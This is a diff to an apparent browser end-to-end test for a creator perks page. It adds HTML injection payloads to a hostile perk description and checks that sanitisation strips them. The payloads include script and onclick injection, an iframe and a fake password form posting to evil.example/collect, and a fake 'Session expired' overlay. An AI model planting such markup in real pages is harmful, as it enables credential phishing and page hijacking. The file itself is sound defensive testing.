@@ -17,7 +17,9 @@ const CALL_ID = '11111111-2222-4333-8444-555555555555';
 const MUG_ID = 'aaaaaaaa-bbbb-4ccc-8ddd-eeeeeeeeeeee';
 const HOSTILE =
   '<p onclick="document.title=\'owned\'">A video call<script>document.title="owned"</script></p>' +
-  '<iframe src="https://evil.example/"></iframe><a href="javascript:document.title=\'owned\'">bad</a> <a href="https://ok.example/">more</a>';
+  '<iframe src="https://evil.example/"></iframe><a href="javascript:document.title=\'owned\'">bad</a> <a href="https://ok.example/">more</a>' +
+  '<form action="https://evil.example/collect" method="post"><input type="password" name="password"><button>Sign in</button></form>' +
+  '<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#000">Session expired</div><style>body{display:none}</style>';
 
 const perk = (id: string, currencyId: string, currencyAmount: string, name: string, description: string) => ({
   id, name, description, imageUrl: '/assets/images/egg/free-perk.svg', categoryId: PERK_CAT_ID, productType: 'PERK', purchaseType: 'REDEEM',
@@ -114,7 +116,7 @@ describe('creator perks and the creator token page in the web app', () => {
     await expect.poll(() => segment.locator('[data-testid="perk-card"]').count(), { timeout: 20_000 }).toBe(2);
     expect(await segment.getAttribute('data-option')).toBe('available');
     const description = segment.locator(`[data-perk-id="${CALL_ID}"] [data-testid="perk-description"]`);
-    expect(await description.locator('script, iframe, [onclick]').count()).toBe(0);
+    expect(await description.locator('script, iframe, [onclick], form, input, button, style, [style], [class]').count()).toBe(0);
     const links = await description.locator('a').evaluateAll((as) => as.map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]));
     expect(links).toEqual([
       [null, '_blank', 'noopener noreferrer'],
